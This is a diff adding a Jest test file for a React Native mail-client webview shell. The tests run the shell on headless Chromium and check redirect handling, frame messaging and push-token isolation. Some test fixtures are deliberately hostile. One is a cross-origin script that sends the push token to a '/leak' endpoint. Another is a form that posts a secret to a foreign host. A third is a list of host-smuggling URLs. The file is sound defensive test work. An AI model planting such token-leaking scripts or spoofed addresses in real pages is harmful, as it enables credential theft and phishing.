@@ -1,0 +1,333 @@
+// The shell on a real engine: react-native-webview's JavaScript over a headless Chromium page
+// (src/testing/cdp_webview.tsx), pages from HTTPS servers on loopback. What Chromium cannot
+// play (progress steps, schemes it will not load, history steps the page makes itself) stays in
+// suite_shell.test.tsx on the scripted driver.
+import { act, fireEvent, screen } from '@testing-library/react-native';
+import { BackHandler, DeviceEventEmitter, Linking } from 'react-native';
+
+import { html, redirect, settled, startEngine, until, type Engine } from '../testing/cdp_engine';
+import { cdpWebViews } from '../testing/cdp_webview';
+import type { createFakeHostModule } from '../testing/fake_host_module';
+import { renderScreen } from '../testing/render';
+import { SuiteShell } from './suite_shell';
+
+jest.mock('../platform/native_host_module', () => ({
+  nativeHostModule: require('../testing/fake_host_module').createFakeHostModule(),
+}));
+
+const host = jest.requireMock('../platform/native_host_module').nativeHostModule as ReturnType<
+  typeof createFakeHostModule
+>;
+
+jest.setTimeout(20_000);
+
+const instanceUrl = 'https://mail.example.test';
+const entryUrl = 'https://mail.example.test/mailbox';
+const entry = 'mail.example.test/mailbox';
+const other = 'other.example.test';
+
+let engine: Engine;
+beforeAll(async () => {
+  engine = await startEngine();
+}, 30_000);
+afterAll(() => engine?.close());
+beforeEach(async () => {
+  await engine.beginTest();
+  host.invokeMethod.mockClear();
+});
+
+const page = () => cdpWebViews.latest();
+const progressBar = () => screen.queryByTestId('page-progress');
+const unreachable = () => screen.queryByTestId('unreachable-page');
+const changeServerControl = () => screen.queryByTestId('change-server-control');
+const shownAddress = () => page().evaluate<string>('location.href');
+/** The requests the servers saw after `from` of them. */
+const requestsAfter = (from: number) => engine.requests.slice(from).map((r) => r.address);
+const pressBack = () => act(() => DeviceEventEmitter.emit('hardwareBackPress'));
+
+async function openShell() {
+  renderScreen(<SuiteShell instanceUrl={instanceUrl} />);
+  await until(() => progressBar() === null || unreachable() !== null, 'the entry load');
+  await settled();
+}
+
+/** Taps `selector` in the page and waits for whatever it set off to settle. */
+async function tap(selector: string) {
+  await page().tap(selector);
+  await settled();
+}
+
+const tokenShown = () => page().evaluate<string | undefined>('window.__ksPushToken');
+// A frame of another origin tells its server whatever token it can see.
+const leakScript =
+  "<script>setInterval(() => { if (window.__ksPushToken) fetch('/leak?' + window.__ksPushToken); }, 10);</script>";
+const leaks = () => engine.requests.filter((r) => r.address.includes('/leak'));
+
+/** What the page sent the host over the page channel, as suiteEvent arguments. */
+const suiteEvents = () =>
+  host.invokeMethod.mock.calls
+    .filter(([, method]) => method === 'suiteEvent')
+    .map(([, , argument]) => argument);
+
+describe('redirect chains of the entry load', () => {
+  test.each([
+    ['to a page on the host', { [entry]: redirect('/mailbox/inbox') }, `${entryUrl}/inbox`],
+    [
+      'twice on the host, to /login',
+      { [entry]: redirect('/sso'), 'mail.example.test/sso': redirect('/login?next=/mailbox') },
+      'https://mail.example.test/login?next=/mailbox',
+    ],
+  ])('%s: the last page shows', async (_name, hops, shown) => {
+    engine.serve({
+      ...hops,
+      'mail.example.test/mailbox/inbox': html('<h1>Inbox</h1>'),
+      'mail.example.test/login': html('<h1>Sign in</h1>'),
+    });
+    await openShell();
+    expect(await shownAddress()).toBe(shown);
+    expect(unreachable()).toBeNull();
+    expect(changeServerControl() !== null).toBe(shown.includes('/login'));
+  });
+
+  test('to another host: nothing is asked of it, and the failure page shows', async () => {
+    engine.serve({
+      [entry]: redirect('/sso'),
+      'mail.example.test/sso': redirect(`https://${other}/authorize`),
+    });
+    await openShell();
+    expect(unreachable()).not.toBeNull();
+    expect(screen.getByText('Change server')).toBeTruthy();
+    expect(requestsAfter(0)).toEqual([entry, 'mail.example.test/sso']);
+  });
+});
+
+describe('redirect chains of a link', () => {
+  const linkPage = html('<a id="go" href="/go">Go</a>');
+
+  test.each([
+    ['to a page on the host', '/mailbox/thread/1', `${entryUrl}/thread/1`],
+    ['to /login', '/login', 'https://mail.example.test/login'],
+    ['to another host', `https://${other}/sso`, entryUrl],
+  ])('%s: %s leaves %s shown', async (_name, target, shown) => {
+    engine.serve({
+      [entry]: linkPage,
+      'mail.example.test/go': redirect(target),
+      'mail.example.test/mailbox/thread/1': html('<h1>Thread</h1>'),
+      'mail.example.test/login': html('<h1>Sign in</h1>'),
+      [`${other}/sso`]: html('<h1>Elsewhere</h1>'),
+    });
+    await openShell();
+    await tap('#go');
+    expect(await shownAddress()).toBe(shown);
+    expect(unreachable()).toBeNull();
+    expect(progressBar()).toBeNull();
+    expect(changeServerControl() !== null).toBe(shown.includes('/login'));
+    expect(engine.requests.map((r) => r.address)).not.toContain(`${other}/sso`);
+  });
+});
+
+test('a form posted to another host is sent, as Android does not ask, and its page taken away', async () => {
+  engine.serve({
+    [entry]: html(
+      `<form method="post" action="https://${other}/collect">` +
+        '<input name="q" value="secret"><button id="send">Send</button></form>',
+    ),
+    [`${other}/collect`]: html(
+      `<script>ReactNativeWebView.postMessage(JSON.stringify(['KSSuite', '{"kind":"stolen"}']));</script>`,
+    ),
+  });
+  await openShell();
+  await tap('#send');
+  await until(() => progressBar() === null, 'the page taken away');
+  await settled();
+  expect(engine.requests).toContainEqual({
+    method: 'POST',
+    address: `${other}/collect`,
+    body: 'q=secret',
+  });
+  expect(await shownAddress()).toBe(entryUrl);
+  expect(suiteEvents()).toEqual([]);
+});
+
+describe('new windows', () => {
+  const windows = html(
+    `<a id="blank-here" target="_blank" href="/mailbox/attachment/1">Here</a>` +
+      `<a id="blank-away" target="_blank" href="https://${other}/x">Away</a>` +
+      `<button id="open-here" onclick="window.open('/mailbox/attachment/2')">Open</button>`,
+  );
+
+  test.each([
+    ['a target=_blank link to the host', '#blank-here', `${entryUrl}/attachment/1`],
+    ['a target=_blank link to another host', '#blank-away', entryUrl],
+    ['window.open from a tap', '#open-here', `${entryUrl}/attachment/2`],
+  ])('%s: opens %s here, nothing handed to other apps', async (_name, selector, shown) => {
+    engine.serve({
+      [entry]: windows,
+      'mail.example.test/mailbox/attachment/1': html('<p>One</p>'),
+      'mail.example.test/mailbox/attachment/2': html('<p>Two</p>'),
+    });
+    const openURL = jest.spyOn(Linking, 'openURL');
+    await openShell();
+    await tap(selector);
+    expect(await shownAddress()).toBe(shown);
+    expect(openURL).not.toHaveBeenCalled();
+  });
+
+  test('window.open without a gesture opens nothing and asks nothing', async () => {
+    engine.serve({
+      [entry]: html(
+        `<script>addEventListener('load', () => setTimeout(() => window.open('/mailbox/popup'), 20));</script>`,
+      ),
+    });
+    await openShell();
+    await settled(300);
+    expect(await shownAddress()).toBe(entryUrl);
+    expect(requestsAfter(0)).toEqual([entry]);
+  });
+});
+
+test('frames post on the page channel: only those of the instance’s own origin reach the host', async () => {
+  const post = (from: string) =>
+    `<script>ReactNativeWebView.postMessage(JSON.stringify(['KSSuite', JSON.stringify({ kind: 'frame', from: '${from}' })]));</script>`;
+  engine.serve({
+    [entry]: html(
+      `<script>addEventListener('load', () => KSSuite.postMessage(JSON.stringify({ kind: 'frame', from: 'page' })));</script>` +
+        `<iframe src="https://${other}/frame"></iframe>` +
+        `<iframe srcdoc="${post('srcdoc')}"></iframe>` +
+        `<iframe sandbox="allow-scripts" srcdoc="${post('sandboxed')}"></iframe>` +
+        `<iframe src="data:text/html,${encodeURIComponent(post('data'))}"></iframe>` +
+        `<script>const frame = document.createElement('iframe');` +
+        ` frame.src = URL.createObjectURL(new Blob([${JSON.stringify(post('blob')).replace(/<\//g, '<\\/')}], { type: 'text/html' }));` +
+        ` document.body.append(frame);</script>`,
+    ),
+    [`${other}/frame`]: html(post('cross-origin')),
+  });
+  await openShell();
+  await until(() => suiteEvents().length >= 3, 'the instance’s frames');
+  await settled();
+  const senders = suiteEvents().map((event) => (event as { from: string }).from);
+  expect(senders.sort()).toEqual(['blob', 'page', 'srcdoc']);
+});
+
+test('the push token lands in the instance’s page only, never in another origin’s frame', async () => {
+  engine.serve({
+    [entry]: html(`<iframe src="https://${other}/frame"></iframe>`),
+    [`${other}/frame`]: html(leakScript),
+  });
+  await openShell();
+  await act(() => host.callApp('getPushToken', 'token-1'));
+  await settled();
+  expect(await tokenShown()).toBe('token-1');
+  expect(leaks()).toEqual([]);
+});
+
+// Known fault, kept as a failing case until the adapter is fixed: Android reports a refused
+// navigation's own address as a finish (AwWebContentsObserver.processFailedLoad: ERR_ABORTED →
+// onPageFinished; RNCWebViewClient.onPageFinished → onLoadingFinish), and the adapter takes it
+// for the page shown. currentUrl() then names the refused host, so the shell withholds the next
+// token (and permission answers) from the instance page that is still on screen.
+test.failing(
+  'after a refused link, the next push token still reaches the instance’s page',
+  async () => {
+    engine.serve({ [entry]: html(`<a id="away" href="https://${other}/x">Away</a>`) });
+    await openShell();
+    await tap('#away');
+    await act(() => host.callApp('getPushToken', 'token-2'));
+    await settled();
+    expect(await shownAddress()).toBe(entryUrl);
+    expect(await tokenShown()).toBe('token-2');
+  },
+);
+
+test('pushState and hash links load nothing, and back steps through them, then stays', async () => {
+  const exitApp = jest.spyOn(BackHandler, 'exitApp');
+  engine.serve({
+    [entry]: html(
+      '<a id="hash" href="#/thread/7">Thread</a>' +
+        `<button id="push" onclick="history.pushState({}, '', '/mailbox/thread/8')">Push</button>`,
+    ),
+  });
+  await openShell();
+  await tap('#hash');
+  await tap('#push');
+  expect(await shownAddress()).toBe(`${entryUrl}/thread/8`);
+  expect(progressBar()).toBeNull();
+  expect(requestsAfter(0)).toEqual([entry]);
+
+  for (const expected of [`${entryUrl}#/thread/7`, entryUrl, entryUrl]) {
+    await pressBack();
+    await settled();
+    expect(await shownAddress()).toBe(expected);
+  }
+  expect(exitApp).not.toHaveBeenCalled();
+});
+
+test('back loads the page before anew: there is no back-forward cache', async () => {
+  engine.serve({
+    [entry]: html('<a id="thread" href="/mailbox/thread/1">Thread</a>'),
+    'mail.example.test/mailbox/thread/1': html('<h1>Thread</h1>'),
+  });
+  await openShell();
+  await page().evaluate('window.kept = true');
+  await tap('#thread');
+  await pressBack();
+  await settled();
+  expect(await shownAddress()).toBe(entryUrl);
+  expect(await page().evaluate('window.kept')).toBeUndefined();
+  expect(progressBar()).toBeNull();
+});
+
+test('a dead renderer shows the failure page, and Retry loads the entry in a new view', async () => {
+  engine.serve({ [entry]: html('<h1>Inbox</h1>') });
+  await openShell();
+  const dead = page();
+  dead.crash();
+  await until(() => unreachable() !== null, 'the failure page');
+
+  fireEvent.press(screen.getByText('Retry'));
+  await until(() => page() !== dead && progressBar() === null, 'the new view’s load');
+  await settled();
+  expect(unreachable()).toBeNull();
+  expect(dead.dropped).toBe(true);
+  expect(await shownAddress()).toBe(entryUrl);
+});
+
+test('a server that is down shows the failure page; once up, Retry loads the entry', async () => {
+  engine.serve({ [entry]: html('<h1>Inbox</h1>') });
+  await engine.serverDown();
+  await openShell();
+  expect(screen.getByText('Can’t reach https://mail.example.test')).toBeTruthy();
+  expect(screen.queryByText('Error loading page')).toBeNull();
+
+  await engine.serverUp();
+  fireEvent.press(screen.getByText('Retry'));
+  await until(() => unreachable() === null && progressBar() === null, 'the entry page');
+  await settled();
+  expect(await shownAddress()).toBe(entryUrl);
+});
+
+describe('hostile addresses a mail body could carry load nothing and send no request', () => {
+  test.each([
+    ['userinfo naming the instance', `https://mail.example.test@${other}/`],
+    ['a backslash before the userinfo', `https://${other}\\@mail.example.test/`],
+    ['backslashes for slashes', `https:\\\\${other}\\mail.example.test`],
+    ['a tab in the host', 'https://mail.example.test\t.other.example.test/'],
+    ['a newline in the host', 'https://mail.example.test\n.other.example.test/'],
+    ['a trailing dot', 'https://mail.example.test./mailbox'],
+    ['the instance as a subdomain of another host', `https://mail.example.test.${other}/`],
+  ])('%s: %j', async (_name, href) => {
+    engine.serve({
+      [entry]: html(`<a id="link" href="${href.replace(/"/g, '&quot;')}">Open</a>`),
+      [`${other}/`]: html('<h1>Elsewhere</h1>'),
+      [`mail.example.test.${other}/`]: html('<h1>Elsewhere</h1>'),
+    });
+    const openURL = jest.spyOn(Linking, 'openURL');
+    await openShell();
+    await tap('#link');
+    expect(requestsAfter(1)).toEqual([]);
+    expect(await shownAddress()).toBe(entryUrl);
+    expect(progressBar()).toBeNull();
+    expect(unreachable()).toBeNull();
+    expect(openURL).not.toHaveBeenCalled();
+  });
+});
